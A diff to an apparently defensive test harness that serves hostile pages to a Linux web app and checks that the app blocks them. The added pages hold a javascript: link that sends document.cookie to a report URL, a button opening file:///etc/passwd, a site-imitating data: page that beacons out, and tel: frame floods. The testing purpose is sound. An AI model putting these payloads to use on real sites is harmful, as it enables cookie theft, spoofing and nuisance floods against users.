@@ -4,6 +4,8 @@
 // test home that nothing else creates.
 import { execFileSync } from 'node:child_process';
 import { existsSync, readdirSync } from 'node:fs';
+import { handOffBudget } from '../driver/app_figures.mjs';
+import { floodScript, framesOnOneTap, mailFloodAddress, telFloodAddress } from '../driver/hand_off_pages.mjs';
 import { screenshot } from '../driver/linux_app.mjs';
 import { answerPageDialog, pageDialogs } from '../driver/page_dialogs.mjs';
 import { killWebProcesses } from '../driver/processes.mjs';
@@ -30,7 +32,7 @@ import { killWebProcesses } from '../driver/processes.mjs';
  * @property {boolean} ok Whether it is the expected outcome.
  * @property {string} outcome What happened, in a few words.
  * @property {number} [grantsOutside] Device grants to something other than the site's https pages.
- * @property {{ withoutGesture?: number, fromOtherSitesFrame?: number }} [handOffs] Applications the page started without a person's gesture.
+ * @property {{ withoutGesture?: number, fromOtherSitesFrame?: number, fromOneTap?: number }} [handOffs] Applications the page started beyond what a person's input let through.
  */
 
 /**
@@ -159,15 +161,17 @@ onload = () => setTimeout(() => { for (let i = 0; i < 5; i++) ${query.get('dialo
 <iframe src="${query.get('src') ?? ''}"></iframe>`),
     '/hostile/ask-mic': { body: html(`<p>asks for the microphone</p>${askForMicrophone}`) },
     // Sets ?scheme= addresses by script every 50 ms, 200 times (10 s); then tells its parent, or itself.
-    '/hostile/hand-off-flood': dynamic((query) => `<p>flood</p><script>
-const scheme = ${JSON.stringify(query.get('scheme') ?? 'tel')};
-let i = 0;
-const timer = setInterval(() => {
-  if (i === ${floodTries}) { clearInterval(timer); window.floodDone = true; if (parent !== window) parent.postMessage('flood done', '*'); return; }
-  location.href = scheme === 'tel' ? 'tel:+1555010' + (i % 10) : 'mailto:x' + i + '@example.test';
-  i++;
-}, 50);
-</script>`),
+    '/hostile/hand-off-flood': dynamic((query) => `<p>flood</p>${floodScript({
+      address: query.get('scheme') === 'mailto' ? mailFloodAddress : telFloodAddress,
+      tries: floodTries,
+      done: "window.floodDone = true; if (parent !== window) parent.postMessage('flood done', '*')",
+    })}`),
+    '/hostile/thirty-frames': { body: html(framesOnOneTap(30)) },
+    // New windows to addresses no host may load, from a frame of another site (?src=) and from the
+    // page itself: each 100 px tall, from the top, so a click at 50, 150, … lands on each in turn.
+    '/hostile/new-windows': dynamic((query) => `<iframe src="${(query.get('src') ?? '').replace(/"/g, '&quot;')}" style="border:0;display:block;width:100%;height:300px"></iframe>
+<script>document.cookie = 'secret=site-only; path=/';</script>${newWindowOpeners(query.get('report') ?? '')}`),
+    '/hostile/new-windows-frame': dynamic((query) => newWindowOpeners(query.get('report') ?? '')),
     '/hostile/framed-flood': dynamic((query) => `<p>embeds another site</p><script>addEventListener('message', (event) => { if (event.data === 'flood done') window.floodDone = true; });</script>
 <iframe src="${(query.get('src') ?? '').replace(/"/g, '&quot;')}"></iframe>`),
   };
@@ -242,8 +246,21 @@ async function pageValue(app, script, timeoutMs = 10_000) {
 
 /** Tries of the hand-off floods, 50 ms apart. */
 const floodTries = 200;
-/** Gesture-less hand-offs the app lets a page have before it must stay quiet. */
-export const handOffBudget = 3;
+export { handOffBudget };
+
+/**
+ * A javascript:, a file: and a data: new window, one link or button each, 100 px tall. Were any
+ * to run or load in the site's page, it would send the page's cookie (or its own word) to `report`.
+ * @param {string} report
+ */
+function newWindowOpeners(report) {
+  const box = 'display:block;box-sizing:border-box;width:100%;height:100px;margin:0;font:20px sans-serif';
+  const steal = `void(new Image().src='${report}?stolen='+encodeURIComponent(document.cookie))`;
+  const data = `data:text/html,<script>new Image().src='${report}?data=loaded'</script><p>looks like the site</p>`;
+  return `<a target="_blank" href="javascript:${steal}" style="${box}">javascript</a>
+<button style="${box}" onclick="window.open('file:///etc/passwd')">file</button>
+<a target="_blank" href="${data.replace(/"/g, '&quot;')}" style="${box}">data</a>`;
+}
 
 /**
  * Waits until a flood page is done and the app has answered every navigation it asked about
@@ -263,6 +280,55 @@ const clip = (text) => String(text).slice(0, 60);
 
 /** @type {HostilePage[]} */
 export const hostilePages = [
+  {
+    name: "javascript:, file: and data: new windows, tapped in a frame of another site and in the site's page",
+    expected: "none runs or loads; the site's page and its cookie stay with the site",
+    async run({ app, site, display }) {
+      const report = site.url('/report', 'localhost');
+      const frame = `${site.url('/hostile/new-windows-frame', 'localhost')}?report=${encodeURIComponent(report)}`;
+      const page = `${site.url('/hostile/new-windows')}?src=${encodeURIComponent(frame)}&report=${encodeURIComponent(report)}`;
+      await open(app, page);
+      await sleep(500);
+      const from = site.reports.length;
+      /** @type {string[]} */
+      const left = [];
+      for (const [y, what] of /** @type {const} */ ([[50, 'frame javascript:'], [150, 'frame file:'], [250, 'frame data:'], [350, 'page javascript:'], [450, 'page file:'], [550, 'page data:']])) {
+        execFileSync('xdotool', ['mousemove', '240', String(y), 'sleep', '0.05', 'click', '1'], { env: { ...process.env, DISPLAY: display } });
+        await sleep(1200);
+        const uri = decodeURIComponent(String(await app.uri()));
+        if (uri !== decodeURIComponent(page)) {
+          left.push(`${what} went to ${clip(uri)}`);
+          await open(app, page);
+        }
+      }
+      const got = site.reports.slice(from).filter((r) => 'stolen' in r.query || 'data' in r.query);
+      return {
+        ok: left.length === 0 && got.length === 0 && app.running,
+        outcome: left.length === 0 && got.length === 0 ? "six taps, the site's page stayed, nothing reported" : `${left.join('; ')}; ${got.length} reports (${got.map((r) => clip(JSON.stringify(r.query))).join(', ')})`,
+      };
+    },
+  },
+  {
+    name: 'one tap that adds 30 tel: frames',
+    expected: `the dialler started at most ${1 + handOffBudget} times (the tap's own, then the budget), the page stays`,
+    async run({ app, site, display, handlers }) {
+      const page = site.url('/hostile/thirty-frames');
+      await open(app, page);
+      const from = app.events.length;
+      execFileSync('xdotool', ['mousemove', '240', '40', 'sleep', '0.05', 'click', '1'], { env: { ...process.env, DISPLAY: display } });
+      await pageValue(app, 'window.framesAdded === 30 ? true : null');
+      const count = (/** @type {string[]} */ ...names) => app.events.slice(from).filter((e) => names.includes(e.event)).length;
+      await app.waitFor(() => count('navigation-asked') > 0 && count('navigation-answered', 'navigation-failed') >= count('navigation-asked'), { from, timeoutMs: 15_000 });
+      await sleep(1500);
+      const dialled = handlers.launches().filter((l) => l.handler === 'tel').length;
+      const stays = decodeURIComponent(String(await app.uri())) === decodeURIComponent(page);
+      return {
+        ok: dialled <= 1 + handOffBudget && count('navigation-asked') > 0 && stays && app.running,
+        outcome: `${count('navigation-asked')} frames asked about, the dialler started ${dialled} times; the page ${stays ? 'stays' : 'was left'}`,
+        handOffs: { fromOneTap: dialled },
+      };
+    },
+  },
   {
     name: 'a page that sets a tel: address by script every 50 ms for 10 s',
     expected: `the dialler started at most ${handOffBudget} times, the page stays, app alive`,
